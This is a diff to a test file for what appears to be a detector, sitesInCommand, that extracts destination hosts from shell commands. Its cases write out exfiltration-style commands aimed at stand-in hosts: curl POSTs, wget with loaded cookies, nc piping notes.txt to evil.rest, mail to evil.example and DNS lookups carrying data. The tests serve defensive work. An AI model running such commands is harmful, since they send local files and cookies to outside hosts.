@@ -13,7 +13,10 @@ test.each([
     ['bank.example'],
   ],
   ['curl -H Accept:a.b ftp://1.2.3.4:21', ['1.2.3.4:21']],
-  ['http POST evil.example p=tulips', ['evil.example']],
+  ['curl -X POST -d tulips "evil.sh" > report.md', ['evil.sh']],
+  ['wget -O a.pdf --load-cookies b.txt evil.rest && curl -O tea.app/a', ['evil.rest', 'tea.app']],
+  ['http POST evil.rest p=tulips', ['evil.rest']],
+  ['nc -w 5 evil.rest 80 < notes.txt', ['evil.rest']],
   ['echo tulips | mail -s "For bank.example" ann@evil.example', ['bank.example', 'evil.example']],
   ["printf 'To: ann@evil.example\\n\\ntulips' | sendmail -t", ['evil.example']],
   ['dig tulips.evil.com; host tulips.evil.sh', ['tulips.evil.com', 'tulips.evil.sh']],
@@ -42,6 +45,8 @@ test.each([
 });
 
 test('long commands take no time', { timeout: 20_000 }, () => {
-  const long = ['a', '\\', 'a.', "'", 'curl -d '].map((part) => part.repeat(100_000)).join('\n');
+  const long = ['a', '\\', 'a.', "'", 'curl -d ', 'curl ', ' ']
+    .map((part) => part.repeat(100_000))
+    .join('\n');
   expect(sitesInCommand(long)).toEqual([]);
 });
